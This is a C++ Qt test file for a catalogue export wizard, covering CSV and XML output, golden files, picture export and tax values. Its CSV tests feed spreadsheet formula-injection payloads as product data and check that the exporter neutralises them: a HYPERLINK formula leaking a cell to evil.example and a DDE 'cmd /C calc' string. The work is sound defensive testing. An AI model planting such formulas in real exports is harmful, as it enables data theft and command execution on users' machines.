// The catalogue export wizard offscreen on a site with two catalogues with prices (a title
// "Tom & Jerry", a reference "A;B", a disabled item, three taxes) and one without: the files
// it writes compared with golden files and read back by Python's csv module and xmllint, the
// pictures copied beside the file (sizes checked with identify), and the checks of its pages.
// Then the records, values and tax rules without a widget.
#include <QtCore/QDir>
#include <QtCore/QFile>
#include <QtCore/QFileInfo>
#include <QtCore/QJsonArray>
#include <QtCore/QJsonDocument>
#include <QtCore/QTimer>
#include <QtWidgets/QApplication>
#include <QtWidgets/QCheckBox>
#include <QtWidgets/QComboBox>
#include <QtWidgets/QLabel>
#include <QtWidgets/QLineEdit>
#include <QtWidgets/QPushButton>
#include <QtWidgets/QRadioButton>
#include <QtWidgets/QStackedWidget>
#include <QtWidgets/QToolButton>
#include <QtWidgets/QTreeWidget>

#include "../../../media/zvMediaTestSupport.h"
#include "fzvDialogExportCatalogs.h"
#include "fzvDialogSME.h"
#include "sDVUtils.h"
#include "uzvCatalogExport.h"
#include "uzvCatalogImport.h"
#include "uzvMediaLib.h"
#include "uzvProductDialogs.h"
#include "uzvTopic.h"
#include "../zvShopFrameFixture.h"

namespace test_ExportCatalogs {

using zvtest::ShopFrameTest;
using namespace zvtest;

namespace {

// Reads a CSV file back with Python's csv module as a spreadsheet reads it (double quotes, no
// escape character), in both forms; prints the rows as JSON. Fails on a missing byte-order
// mark, a line not ended by CR LF, a lone line feed (also inside a value) or a cell a
// spreadsheet would run as a formula (one starting with "=", "+", "-", "@", a tab or a
// carriage return that is no plain number).
const char kReadCsv[] = R"(
import csv, io, json, re, sys
data = open(sys.argv[1], 'rb').read()
assert data.startswith(b'\xef\xbb\xbf'), 'no byte-order mark'
text = data[3:].decode('utf-8')
assert text == '' or text.endswith('\r\n'), 'last line not ended by CR LF'
assert '\n' not in text.replace('\r\n', ''), 'lone line feed'
rows = list(csv.reader(io.StringIO(text, newline=''), delimiter=sys.argv[3]))
for row in rows:
    for cell in row:
        assert not cell or cell[0] not in '=+-@\t\r' or re.fullmatch(r'-?[0-9]+([.,][0-9]+)?', cell), \
            'formula cell: %r' % cell
print(json.dumps(rows))
)";

// The rows Python reads from a CSV file, each cell checked by kReadCsv.
QList<QStringList> PythonCsvRows(const QString& file, const QString& sep) {
  QString out;
  EXPECT_EQ(RunTool(QStringLiteral("/usr/bin/python3"),
                    {QStringLiteral("-c"), QString::fromLatin1(kReadCsv), file, QStringLiteral("-"), sep}, &out),
            0)
      << out.toStdString();
  QList<QStringList> rows;
  for (const QJsonValue& row : QJsonDocument::fromJson(out.toUtf8()).array()) {
    QStringList fields;
    for (const QJsonValue& f : row.toArray()) fields << f.toString();
    rows << fields;
  }
  return rows;
}

class ExportCatalogs : public ShopFrameTest {
protected:
  void SetUp() override {
    ShopFrameTest::SetUp();
    RegisterMediaLib();
    UseSite(std::make_unique<TZvSite>(CopySite(QStringLiteral("catexport")) + QStringLiteral("site14.xml"), true));
    FOut = PathOf(QStringLiteral("export"));
    QDir().mkpath(FOut);
    SettingsIni().WriteString("DlgExportCat", "LastPath", FOut);
  }
  void TearDown() override {
    FDialog.reset();
    ShopFrameTest::TearDown();
    SetSiteMediaLibFactory({});
  }

  TZvTopic* Topic(const char* uid) const { return FSite->GetTopicFromUID(QString::fromLatin1(uid)); }

  // The wizard on the shop catalogue, its questions recorded and answered with answer.
  TZvDialogExportCatalogs& Wizard(int answer = mrYes) {
    FDialog = std::make_unique<TZvDialogExportCatalogs>(nullptr, Topic("Shop0001"));
    FDialog->FMessage = [this, answer](int kind, const QString& text, int flags, const QString& msgId) {
      FMessages << text;
      return msgId.isEmpty() ? int(mrOk) : answer;
    };
    FDialog->FOpenFolder = [this](const QString& folder) { FOpened = folder; };
    return *FDialog;
  }
  static void TickAllCatalogs(TZvDialogExportCatalogs& w) {
    for (int i = 0; i < w.lvwCatalogs->topLevelItemCount(); ++i) w.lvwCatalogs->topLevelItem(i)->setCheckState(0, Qt::Checked);
  }
  // Runs the wizard to the end: first page, options page, export.
  void Export(TZvDialogExportCatalogs& w) {
    w.btnNextClick();
    ASSERT_TRUE(w.pgcExportWiz->currentWidget() == w.TabCSV || w.pgcExportWiz->currentWidget() == w.TabXML)
        << FMessages.join(" | ").toStdString();
    w.btnNextClick();
    ASSERT_EQ(w.pgcExportWiz->currentWidget(), w.TabExport) << FMessages.join(" | ").toStdString();
  }

  QString File(const char* name) const { return FOut + u'/' + QString::fromLatin1(name); }
  // The rows Python reads from the CSV file (mode "quoted" or "bare", for the trace).
  static QList<QStringList> PythonRows(const QString& file, const char* mode, const QString& sep) {
    SCOPED_TRACE(mode);
    return PythonCsvRows(file, sep);
  }
  // Compares a written file with its golden copy; ZV_UPDATE_GOLDEN=1 writes the golden copy.
  static void ExpectGolden(const QByteArray& bytes, const char* name) {
    const QString golden = zvtest::Fixture(QStringLiteral("catexport/") + QString::fromLatin1(name));
    if (qEnvironmentVariableIntValue("ZV_UPDATE_GOLDEN") == 1) {
      QFile f(golden);
      ASSERT_TRUE(f.open(QIODevice::WriteOnly)) << golden.toStdString();
      f.write(bytes);
    }
    EXPECT_EQ(bytes, ReadBytes(golden)) << name;
  }

  // A picture of the given size imported into the library and made the item's first picture.
  void GivePicture(const char* topicUid, int item, const QString& name, int w, int h) {
    const QString file = WriteFile(QStringLiteral("in/") + name, zvtest::EncodePicture(zvtest::QuarterPicture(w, h), "jpeg"));
    TZvTopic* t = Topic(topicUid);
    t->BrickVal_AddPic(t->Item_GetFirstBrickVal(t->Item_GetAllItems().at(item)), file);
  }
  static QSize Identify(const QString& file) {
    QString out;
    if (RunTool(QStringLiteral("identify"), {QStringLiteral("-format"), QStringLiteral("%w %h"), file}, &out) != 0)
      return {};
    const QStringList parts = out.trimmed().split(u' ');
    return parts.size() == 2 ? QSize(parts[0].toInt(), parts[1].toInt()) : QSize();
  }

  QString FOut;
  QStringList FMessages;
  QString FOpened;
  std::unique_ptr<TZvDialogExportCatalogs> FDialog;
};

} // namespace

TEST_F(ExportCatalogs, QuotedCsvMatchesGoldenAndReadsBack) {
  TZvDialogExportCatalogs& w = Wizard();
  // Only the catalogues with prices, the default one ticked.
  ASSERT_EQ(w.lvwCatalogs->topLevelItemCount(), 2);
  EXPECT_EQ(w.lvwCatalogs->topLevelItem(0)->checkState(0), Qt::Checked);
  EXPECT_EQ(w.lvwCatalogs->topLevelItem(1)->checkState(0), Qt::Unchecked);
  EXPECT_TRUE(w.rbtFormatCSV->isChecked());
  EXPECT_TRUE(w.chkCSVQuotes->isChecked());
  TickAllCatalogs(w);
  w.chkCVSheader->setChecked(true);
  Export(w);
  EXPECT_EQ(w.lblExportStatus->text(), "Export successfully completed.");
  EXPECT_FALSE(w.btnOpenDstFolder->isHidden());
  EXPECT_TRUE(w.btnCancel->isEnabled());
  EXPECT_EQ(w.btnCancel->text(), "Close");
  w.btnOpenDstFolder->click();
  EXPECT_EQ(FOpened, FOut);

  const QByteArray bytes = ReadBytes(File("PRODUCTS.CSV"));
  ExpectGolden(bytes, "PRODUCTS-quoted.csv");
  const QList<QStringList> rows = PythonRows(File("PRODUCTS.CSV"), "quoted", ",");
  // The header, the three enabled products of the shop and the book.
  ASSERT_EQ(rows.size(), 5);
  for (const QStringList& row : rows) EXPECT_EQ(row.size(), 9) << row.join('|').toStdString();
  EXPECT_EQ(rows[0], QStringList({"Reference", "Name", "Price", "Taxes", "Description", "Image", "Weight", "Quantity", "URL"}));
  EXPECT_EQ(rows[1].mid(0, 4), QStringList({"MUG-1", "Tom & Jerry mug", "9.90", "20%"}));
  EXPECT_EQ(rows[1][4], "A mug with \"quotes\", a comma; and a semicolon.");
  EXPECT_TRUE(rows[1][8].startsWith("https://shop.example.com/")) << rows[1][8].toStdString();
  // "t1=0,t2=1": the rate of t2; a fixed amount without "%"; "t1=0" alone: no tax.
  EXPECT_EQ(rows[2][3], "7%");
  EXPECT_EQ(rows[3][3], "0.50");
  EXPECT_EQ(rows[4][0], "BK-1");
  EXPECT_EQ(rows[4][3], "");
}

TEST_F(ExportCatalogs, EscapedCsvMatchesGoldenAndReadsBack) {
  TZvDialogExportCatalogs& w = Wizard();
  w.cbxCSVseparator->setCurrentText(";");
  w.chkCSVQuotes->setChecked(false);
  // The sample follows the separator and the quotes.
  EXPECT_TRUE(w.lblCsvSample->text().endsWith("   Reference;Name;Price;Taxes;Description;Image;Weight;Quantity;URL"))
      << w.lblCsvSample->text().toStdString();
  // The reference moved after the name: header and lines follow the list's order.
  w.lvwCsvFields->setCurrentItem(w.lvwCsvFields->topLevelItem(0));
  w.MoveField(1);
  EXPECT_EQ(w.lvwCsvFields->topLevelItem(1)->text(0), "Product reference");
  EXPECT_TRUE(w.lblCsvSample->text().endsWith("   Name;Reference;Price;Taxes;Description;Image;Weight;Quantity;URL"));
  w.MoveField(-1);
  w.MoveField(-1);
  EXPECT_EQ(w.lvwCsvFields->topLevelItem(0)->text(0), "Product reference");
  Export(w);
  const QByteArray bytes = ReadBytes(File("PRODUCTS.CSV"));
  ExpectGolden(bytes, "PRODUCTS-escaped.csv");
  // A value holding the separator is quoted; the others stay bare.
  EXPECT_TRUE(bytes.contains("\"A;B\";\"A;B\";12.00;7%;")) << bytes.toStdString();
  const QList<QStringList> rows = PythonRows(File("PRODUCTS.CSV"), "bare", ";");
  ASSERT_EQ(rows.size(), 3);
  for (const QStringList& row : rows) EXPECT_EQ(row.size(), 9) << row.join('|').toStdString();
  EXPECT_EQ(rows[1][0], "A;B");
  EXPECT_EQ(rows[0][4], "A mug with \"quotes\", a comma; and a semicolon.");
}

// Product texts from a supplier's file that a spreadsheet would run as formulas, and texts
// over several lines: in both forms Python reads every value back whole, the formulas as
// texts (an apostrophe in front), each product on one row.
TEST_F(ExportCatalogs, FormulasAndLineBreaksReadBackAsTexts) {
  const QList<TXMLTag*> items = Topic("Shop0001")->Item_GetEnabledItems();
  ASSERT_GE(items.size(), 2);
  const struct {
    const char* reference;
    const char* title;
    const char* text;
    const char* quantity;
  } products[] = {{"-2+3", "=HYPERLINK(\"http://evil.example/?leak=\"&A1,\"Click\")",
                   "<p>First line</p><p>Second \"line\"</p>", "-5"},
                  {"@SUM(A1:A9)", "+cmd|' /C calc'!A0\nand a second line", "<p>Only one; line, here</p>", "12"}};
  for (int i = 0; i < 2; ++i) {
    TXMLTag* shop = items[i]->FindTag("shopinfo", true);
    shop->WriteString("reference", products[i].reference);
    shop->WriteString("quantity", products[i].quantity);
    TXMLTag* bv = Topic("Shop0001")->Item_GetFirstBrickVal(items[i]);
    bv->WriteString("title", products[i].title);
    bv->WriteString("text", products[i].text);
  }
  for (const bool quotes : {true, false}) {
    SCOPED_TRACE(quotes ? "quoted" : "bare");
    QFile::remove(File("PRODUCTS.CSV"));
    TZvDialogExportCatalogs& w = Wizard();
    w.rbtLongDesc->setChecked(true);
    w.btnNextClick();
    w.cbxCSVseparator->setCurrentText(";");
    w.chkCSVQuotes->setChecked(quotes);
    w.chkCVSheader->setChecked(true);
    w.btnNextClick();
    ASSERT_EQ(w.pgcExportWiz->currentWidget(), w.TabExport) << FMessages.join(" | ").toStdString();
    const QList<QStringList> rows = PythonRows(File("PRODUCTS.CSV"), quotes ? "quoted" : "bare", ";");
    ASSERT_EQ(rows.size(), 4) << ReadBytes(File("PRODUCTS.CSV")).toStdString();
    for (const QStringList& row : rows) EXPECT_EQ(row.size(), 9) << row.join('|').toStdString();
    EXPECT_EQ(rows[1][0], "'-2+3");
    EXPECT_EQ(rows[1][1], "'=HYPERLINK(\"http://evil.example/?leak=\"&A1,\"Click\")");
    // The long description is the text of its paragraphs, on one line.
    EXPECT_EQ(rows[1][4], "First line Second \"line\"");
    // Plain numbers, a negative one too, stay numbers.
    EXPECT_EQ(rows[1][2], "9.90");
    EXPECT_EQ(rows[1][7], "-5");
    EXPECT_EQ(rows[2][0], "'@SUM(A1:A9)");
    // A title over two lines stays one value of its product's row.
    EXPECT_EQ(rows[2][1], "'+cmd|' /C calc'!A0 and a second line");
    EXPECT_EQ(rows[2][4], "Only one; line, here");
    EXPECT_EQ(rows[3][0], "ECO");
  }
}

TEST_F(ExportCatalogs, NoTickedFieldLeavesOnlyTheByteOrderMark) {
  TZvDialogExportCatalogs& w = Wizard();
  w.chkCVSheader->setChecked(true);
  for (int i = 0; i < w.lvwCsvFields->topLevelItemCount(); ++i) w.lvwCsvFields->topLevelItem(i)->setCheckState(0, Qt::Unchecked);
  Export(w);
  EXPECT_EQ(ReadBytes(File("PRODUCTS.CSV")), QByteArray("\xEF\xBB\xBF"));
}

TEST_F(ExportCatalogs, XmlMatchesGoldenAndPassesXmllint) {
  TZvDialogExportCatalogs& w = Wizard();
  w.rbtFormatXML->click();
  EXPECT_FALSE(SettingsIni().ReadBool("DlgExportCat", "CSV", true));
  EXPECT_EQ(w.rbtExportImages->text(), "Export product image files with the PRODUCTS.XML file");
  TickAllCatalogs(w);
  Export(w);
  const QByteArray bytes = ReadBytes(File("PRODUCTS.XML"));
  ExpectGolden(bytes, "PRODUCTS.xml");
  EXPECT_TRUE(bytes.startsWith("<?xml version=\"1.0\" encoding=\"utf-8\"?>\r\n<catalog>\r\n"));
  EXPECT_TRUE(bytes.contains("\t\t<designation>Tom &amp; Jerry mug</designation>\r\n"));
  QString out;
  EXPECT_EQ(RunTool(QStringLiteral("xmllint"), {QStringLiteral("--noout"), File("PRODUCTS.XML")}, &out), 0) << out.toStdString();
  RunTool(QStringLiteral("xmllint"), {QStringLiteral("--xpath"), QStringLiteral("count(/catalog/product)"), File("PRODUCTS.XML")}, &out);
  const int enabled = int(Topic("Shop0001")->Item_GetEnabledItems().size() + Topic("Book0001")->Item_GetEnabledItems().size());
  EXPECT_EQ(out.trimmed(), QString::number(enabled));

  // Opened again, the wizard proposes XML; an empty product tag puts the fields straight
  // into the catalogue element.
  TZvDialogExportCatalogs& again = Wizard();
  EXPECT_TRUE(again.rbtFormatXML->isChecked());
  again.edtXMLtagProduct->clear();
  again.edtXMLtagDescription->clear();
  EXPECT_EQ(again.lblXMLtagCatalog->text().left(30), QString("<catalog>\r\n        <reference>").left(30));
  Export(again);
  RunTool(QStringLiteral("xmllint"), {QStringLiteral("--xpath"), QStringLiteral("count(/catalog/reference)"), File("PRODUCTS.XML")}, &out);
  EXPECT_EQ(out.trimmed(), "3");
  EXPECT_FALSE(ReadBytes(File("PRODUCTS.XML")).contains("<description>"));
}

TEST_F(ExportCatalogs, PictureFilesAreCopiedAtTheChosenSize) {
  zvtest::NeedPeer("identify");
  GivePicture("Shop0001", 0, QStringLiteral("mug.jpg"), 2000, 1500);
  GivePicture("Shop0001", 1, QStringLiteral("ab.jpg"), 1200, 800);
  for (const bool large : {false, true}) {
    SCOPED_TRACE(large ? "large" : "small");
    TZvDialogExportCatalogs& w = Wizard();
    w.rbtExportImages->click();
    // Files: large pictures and long descriptions are proposed.
    EXPECT_EQ(w.cbxImageSize->currentIndex(), 1);
    EXPECT_TRUE(w.rbtLongDesc->isChecked());
    w.cbxImageSize->setCurrentIndex(large ? 1 : 0);
    Export(w);
    const QList<QStringList> rows = PythonRows(File("PRODUCTS.CSV"), "quoted", ",");
    ASSERT_EQ(rows.size(), 3);
    EXPECT_EQ(rows[0][5], "mug.jpg");
    EXPECT_EQ(rows[1][5], "ab.jpg");
    EXPECT_EQ(rows[2][5], "");
    EXPECT_EQ(Identify(File("mug.jpg")), large ? QSize(1024, 768) : QSize(160, 120));
    EXPECT_EQ(Identify(File("ab.jpg")), large ? QSize(1024, 683) : QSize(160, 107));
  }
  // With addresses: the web path after the site's address.
  TZvDialogExportCatalogs& w = Wizard();
  Export(w);
  const QList<QStringList> rows = PythonRows(File("PRODUCTS.CSV"), "quoted", ",");
  ASSERT_EQ(rows.size(), 3);
  EXPECT_TRUE(rows[0][5].startsWith("https://shop.example.com/_media/")) << rows[0][5].toStdString();
  EXPECT_TRUE(rows[0][5].endsWith("/mug.jpg")) << rows[0][5].toStdString();
  // A site without address: paths below the site root and bare page names.
  FSite->XMLData()->FindTag("site.host", true)->WriteString("remote_site", "");
  TZvDialogExportCatalogs& bare = Wizard();
  EXPECT_EQ(bare.sSiteUrl, "");
  Export(bare);
  const QList<QStringList> bareRows = PythonRows(File("PRODUCTS.CSV"), "quoted", ",");
  ASSERT_EQ(bareRows.size(), 3);
  EXPECT_TRUE(bareRows[0][5].startsWith("_media/")) << bareRows[0][5].toStdString();
  EXPECT_EQ(bareRows[0][8], "shop-tom-jerry-mug.html");
}

TEST_F(ExportCatalogs, TheTopicsFrameOpensTheWizardThroughTheShopSeam) {
  QString shown;
  QTimer::singleShot(0, [&] {
    if (auto* w = qobject_cast<TZvDialogExportCatalogs*>(QApplication::activeModalWidget())) {
      shown = w->windowTitle();
      EXPECT_EQ(w->CheckedCatalogs(), QList<TZvTopic*>{Topic("Book0001")});
      w->reject();
    }
  });
  // Nothing of the site changes: the caller marks nothing modified.
  EXPECT_EQ(ShowProductDialog(nullptr, Topic("Book0001"), "exportcatalog"), std::optional<bool>(false));
  EXPECT_EQ(shown, "Export Catalog");
  EXPECT_EQ(ShowProductDialog(nullptr, Topic("Book0001"), "nosuchrequest"), std::nullopt);
}

TEST_F(ExportCatalogs, SameNamedPicturesKeepBothFiles) {
  zvtest::NeedPeer("identify");
  TZvCatalogExportOptions options;
  options.Folder = FOut;
  options.PictureFiles = true;
  TZvCatalogExport run(*FSite, options);
  const QString a = WriteFile(QStringLiteral("a/photo.jpg"), zvtest::EncodePicture(zvtest::QuarterPicture(160, 120), "jpeg"));
  const QString b = WriteFile(QStringLiteral("b/Photo.jpg"), zvtest::EncodePicture(zvtest::QuarterPicture(160, 90), "jpeg"));
  EXPECT_EQ(run.ExportPicture(a), "photo.jpg");
  EXPECT_EQ(run.ExportPicture(b), "Photo-2.jpg");
  // The same picture again keeps its one copy.
  EXPECT_EQ(run.ExportPicture(a), "photo.jpg");
  EXPECT_TRUE(run.Error().isEmpty());
  EXPECT_EQ(Identify(File("photo.jpg")), QSize(160, 120));
  EXPECT_EQ(Identify(File("Photo-2.jpg")), QSize(160, 90));
}

TEST_F(ExportCatalogs, PagesCheckBeforeGoingOn) {
  TZvDialogExportCatalogs& w = Wizard(mrNo);
  // No catalogue.
  w.sbtUnselectAll->click();
  w.btnNextClick();
  EXPECT_EQ(w.pgcExportWiz->currentWidget(), w.TabCatalogs);
  EXPECT_EQ(FMessages.value(0), "Please select at least one catalog");
  w.sbtSelectAll->click();
  // No folder.
  w.edtExportPath->setText(PathOf("missing"));
  w.btnNextClick();
  EXPECT_EQ(w.pgcExportWiz->currentWidget(), w.TabCatalogs);
  EXPECT_TRUE(FMessages.value(1).contains("\"Browse\""));
  // A file already there: No keeps the page, Yes goes on.
  w.edtExportPath->setText(FOut);
  WriteFile(QStringLiteral("export/PRODUCTS.CSV"), "old");
  w.btnNextClick();
  EXPECT_EQ(w.pgcExportWiz->currentWidget(), w.TabCatalogs);
  EXPECT_TRUE(FMessages.value(2).startsWith("The file PRODUCTS.CSV already exists")) << FMessages.value(2).toStdString();
  TZvDialogExportCatalogs& yes = Wizard(mrYes);
  yes.btnNextClick();
  EXPECT_EQ(yes.pgcExportWiz->currentWidget(), yes.TabCSV);
  EXPECT_FALSE(yes.btnBack->isHidden());
  EXPECT_EQ(yes.btnNext->text(), "Export");
  yes.btnBackClick();
  EXPECT_EQ(yes.pgcExportWiz->currentWidget(), yes.TabCatalogs);
  EXPECT_TRUE(yes.btnBack->isHidden());
  EXPECT_EQ(yes.btnNext->text(), "Next >");
  // XML: an empty catalogue tag or a tag that is no XML name keeps the page.
  yes.rbtFormatXML->click();
  yes.btnNextClick();
  ASSERT_EQ(yes.pgcExportWiz->currentWidget(), yes.TabXML);
  for (const char* bad : {"", "1st", "a b", "x:y"}) {
    yes.edtXMLtagCatalog->setText(bad);
    yes.btnNextClick();
    EXPECT_EQ(yes.pgcExportWiz->currentWidget(), yes.TabXML) << bad;
  }
  yes.edtXMLtagCatalog->setText("catalog");
  yes.edtXMLtagPrice->setText("<price>");
  yes.btnNextClick();
  EXPECT_EQ(yes.pgcExportWiz->currentWidget(), yes.TabXML);
  EXPECT_FALSE(QFileInfo::exists(File("PRODUCTS.XML")));
  // The folder picker's choice is remembered.
  yes.FPickFolder = [this](const QString&, const QString&) { return PathOf("picked"); };
  yes.btnBrowseExportPathClick();
  EXPECT_EQ(SettingsIni().ReadString("DlgExportCat", "LastPath", ""), PathOf("picked"));
}

TEST_F(ExportCatalogs, AFileThatCannotBeWrittenIsReported) {
  // A folder stands where the file would go: the question is answered, the write fails.
  QDir().mkpath(File("PRODUCTS.CSV"));
  TZvDialogExportCatalogs& w = Wizard();
  Export(w);
  EXPECT_EQ(w.lblExportStatus->text(), "The export failed.");
  ASSERT_EQ(FMessages.size(), 2);
  EXPECT_TRUE(FMessages[0].startsWith("The file PRODUCTS.CSV already exists"));
  EXPECT_TRUE(FMessages[1].contains("PRODUCTS.CSV") && FMessages[1].contains("could not be written"))
      << FMessages[1].toStdString();
  EXPECT_TRUE(w.btnCancel->isEnabled());
  EXPECT_TRUE(QFileInfo(File("PRODUCTS.CSV")).isDir());
  // A picture that cannot be copied ends the run before the file is written.
  QDir().rmdir(File("PRODUCTS.CSV"));
  GivePicture("Shop0001", 0, QStringLiteral("mug.jpg"), 400, 300);
  QDir().mkpath(File("mug.jpg"));
  TZvDialogExportCatalogs& pictures = Wizard();
  pictures.rbtExportImages->click();
  Export(pictures);
  EXPECT_EQ(pictures.lblExportStatus->text(), "The export failed.");
  EXPECT_FALSE(QFileInfo::exists(File("PRODUCTS.CSV")));
  // The CSV button stores its choice.
  pictures.rbtFormatXML->click();
  pictures.rbtFormatCSV->click();
  EXPECT_TRUE(SettingsIni().ReadBool("DlgExportCat", "CSV", false));
}

TEST(ExportCatalogsRecords, CsvValues) {
  struct Case {
    const char* value;
    const char* sep;
    bool quotes;
    const char* written;
  } cases[] = {
      // The separator or a quote in a value: in double quotes in both forms, never escaped.
      {"A;B", ";", false, "\"A;B\""},
      {"A;B", ",", false, "A;B"},
      {"back \\ slash", ";", false, "back \\ slash"},
      {"say \"hi\" \\ there", ";", false, "\"say \"\"hi\"\" \\ there\""},
      {"say \"hi\"", ";", true, "\"say \"\"hi\"\"\""},
      {"A;B", ";", true, "\"A;B\""},
      {"a||b", "||", false, "\"a||b\""},
      {"a,b", "", false, "\"a,b\""},
      {"Mug;=HYPERLINK(\"x\")", ";", false, "\"Mug;=HYPERLINK(\"\"x\"\")\""},
      {"", ",", true, "\"\""},
      // Formula starts become texts; plain numbers stay numbers.
      {"=1+2", ";", false, "'=1+2"},
      {"+33 1 23", ";", true, "\"'+33 1 23\""},
      {"-2+3", ",", false, "'-2+3"},
      {"@SUM(A1)", ",", false, "'@SUM(A1)"},
      {"\tx", ",", false, "'\tx"},
      {"-12.50", ",", false, "-12.50"},
      {"-12,50", ";", false, "-12,50"},
      {"12", ",", true, "\"12\""},
      {"a=b", ",", false, "a=b"},
      // Line breaks stay inside one quoted value, CR LF.
      {"one\ntwo", ";", false, "\"one\r\ntwo\""},
      {"a;\"b\"\r\nc\rd", ";", false, "\"a;\"\"b\"\"\r\nc\r\nd\""},
      {"=x\ny", ",", true, "\"'=x\r\ny\""},
  };
  for (const Case& c : cases) {
    TZvCsvFormat f;
    f.Separator = QString::fromLatin1(c.sep);
    f.Quotes = c.quotes;
    EXPECT_EQ(CsvValue(QString::fromLatin1(c.value), f), c.written) << c.value << " " << c.sep;
  }
  // Unticked entries leave no value; the order is the list's.
  TZvExportRecord r;
  r.Reference = "R1";
  r.Name = "N";
  r.Price = "1.00";
  QList<TZvCsvField> fields = {{efName, true}, {efReference, false}, {efPrice, true}};
  TZvCsvFormat f;
  f.Separator = ";";
  f.Quotes = false;
  EXPECT_EQ(ProductCsvLine(r, fields, f), "N;1.00");
  EXPECT_EQ(MakeCsvHeader(fields, f), "Name;Price");
  EXPECT_EQ(ProductCsvLine(r, {{efName, false}}, f), "");

  // The catalogue import reads a line of the export back as it was, formulas included.
  r.Reference = "-2+3";
  r.Name = "=A1;B";
  r.Price = "-1.5";
  fields = {{efReference, true}, {efName, true}, {efPrice, true}};
  for (const bool quotes : {false, true}) {
    f.Quotes = quotes;
    EXPECT_EQ(SplitImportCsvLine(ProductCsvLine(r, fields, f), u';', quotes ? "\"" : ""),
              QStringList({"-2+3", "=A1;B", "-1.5"}))
        << quotes;
  }
}

// Values from a supplier's file that a spreadsheet would split or run: in both forms and with
// either separator, Python's csv module reads each line back as one row of the values, none of
// them a formula (a value starting like one gets an apostrophe); the catalogue import reads
// the line back as it was, with its quote setting or without one.
class CsvCells : public zvtest::TempDirTest {};

TEST_F(CsvCells, BothFormsReadBackWholeWithoutFormulas) {
  zvtest::NeedPeer("python3");
  // The first record's values are all on one line, so that the import can read it back.
  const QStringList values = {QStringLiteral("Mug;=HYPERLINK(\"http://evil.example/?\"&A1,\"x\")"),
                              QStringLiteral("Mug,=1+2"),
                              QStringLiteral("=SUM(A1:A9)"),
                              QStringLiteral("+33 1 23"),
                              QStringLiteral("-2+3"),
                              QStringLiteral("@cmd"),
                              QStringLiteral("\t=1"),
                              QStringLiteral(";=1"),
                              QStringLiteral("say \"hi\""),
                              QStringLiteral("\"=1\""),
                              QStringLiteral("back\\slash"),
                              QStringLiteral("-12.50"),
                              QStringLiteral("-5"),
                              QStringLiteral("plain"),
                              QStringLiteral("\r=1"),
                              QStringLiteral("two\nlines;=1"),
                              QString()};
  QList<TZvCsvField> fields;
  // One value per field of a record, as many records as it takes.
  QList<TZvExportRecord> records;
  for (int i = 0; i < values.size(); ++i) {
    if (i % 9 == 0) records << TZvExportRecord();
    const int code = ExportFieldTable().at(i % 9).Code;
    TZvExportRecord& r = records.last();
    switch (code) {
    case efName: r.Name = values[i]; break;
    case efPrice: r.Price = values[i]; break;
    case efTax: r.Tax = values[i]; break;
    case efDescription: r.Description = values[i]; break;
    case efReference: r.Reference = values[i]; break;
    case efImage: r.Picture = values[i]; break;
    case efWeight: r.Weight = values[i]; break;
    case efQuantity: r.Quantity = values[i]; break;
    case efUrl: r.Url = values[i]; break;
    }
  }
  for (const TZvExportFieldInfo& f : ExportFieldTable()) fields.append({f.Code, true});
  static const QRegularExpression breaks(QStringLiteral("\r\n|\r|\n"));
  for (const char* sep : {";", ","}) {
    for (const bool quotes : {false, true}) {
      SCOPED_TRACE(std::string(sep) + (quotes ? " quoted" : " bare"));
      TZvCsvFormat format;
      format.Separator = QString::fromLatin1(sep);
      format.Quotes = quotes;
      QByteArray bytes("\xEF\xBB\xBF");
      for (const TZvExportRecord& r : records) bytes += (ProductCsvLine(r, fields, format) + kCrLf).toUtf8();
      const QString file = WriteFile(QStringLiteral("cells.csv"), bytes);
      const QList<QStringList> rows = PythonCsvRows(file, format.Separator);
      ASSERT_EQ(rows.size(), records.size()) << bytes.toStdString();
      QStringList read;
      for (const QStringList& row : rows) {
        EXPECT_EQ(row.size(), 9) << row.join(u'|').toStdString();
        read += row;
      }
      for (int i = 0; i < values.size(); ++i) {
        // Python reads the value as written: neutralised, line breaks as CR LF.
        QString expected = NeutralCsvCell(values[i]);
        expected.replace(breaks, QStringLiteral("\r\n"));
        EXPECT_EQ(read.value(i), expected) << i;
      }
      // The import takes the apostrophe off again, with the quote set and without.
      for (const QString& quote : {QStringLiteral("\""), QString()}) {
        const QStringList back =
            SplitImportCsvLine(ProductCsvLine(records.first(), fields, format), format.Separator[0], quote);
        EXPECT_EQ(back, values.mid(0, 9)) << quote.toStdString();
      }
    }
  }
}

TEST(ExportCatalogsRecords, TaxValues) {
  TTax t1, t2, t3, t4;
  t1.UID = "t1";
  t1.TAutoApply = false;
  t1.TZones = "FR;BE=20\r\nCH=8.1\r\n";
  t2.UID = "t2";
  t2.TZones = "DE=7\r\n";
  t3.UID = "t3";
  t3.TType = TTaxType::ttFixed;
  t3.TAutoApply = true;
  t3.TZones = "*=0.50\r\n";
  t4.UID = "t4";
  t4.TZones = "FR=\r\n";
  const QList<TTax> taxes = {t1, t2, t3, t4};
  struct Case {
    const char* itemTaxes;
    const char* value;
  } cases[] = {
      {"t1=0,t2=1", "7%"}, {"t2=1", "7%"},  {"t1=0", ""},      {"t1=1", "20%"}, {"", "0.50"},
      {"t9=1", ""},        {"t4=1", ""},    {"t1=0, t2=1", "7%"},
  };
  for (const Case& c : cases) EXPECT_EQ(ProductTaxValue(c.itemTaxes, taxes), c.value) << c.itemTaxes;
  // No tax applied to all products: an empty list gives no tax.
  EXPECT_EQ(ProductTaxValue("", {t1, t2}), "");
  EXPECT_EQ(TaxRateOfZones("FR;BE=20\r\nCH=8.1\r\n"), "20");
}

TEST(ExportCatalogsRecords, XmlTagsAndValues) {
  EXPECT_EQ(XmlCharData("Tom & Jerry <3> \x01"), "Tom &amp; Jerry &lt;3&gt; ");
  for (const char* good : {"catalog", "_x", "a-b.c", "produit_1", "\xC3\xA9t\xC3\xA9"})
    EXPECT_TRUE(IsXmlTagName(QString::fromUtf8(good))) << good;
  for (const char* bad : {"", "1a", "a b", "a:b", "<a>", "-a"}) EXPECT_FALSE(IsXmlTagName(bad)) << bad;
  TZvXmlTags tags;
  EXPECT_EQ(InvalidXmlTag(tags), -1);
  tags.Product.clear();
  tags.Weight.clear();
  EXPECT_EQ(InvalidXmlTag(tags), -1);
  tags.Price = "1price";
  EXPECT_EQ(InvalidXmlTag(tags), 4);
  tags.Catalog.clear();
  EXPECT_EQ(InvalidXmlTag(tags), 0);

  TZvXmlTags two;
  two.Reference = "ref";
  for (QString* t : {&two.Designation, &two.Price, &two.Tax, &two.Description, &two.ImageUrl, &two.Weight,
                     &two.Quantity, &two.ProductUrl})
    t->clear();
  TZvExportRecord r;
  r.Reference = "R&1";
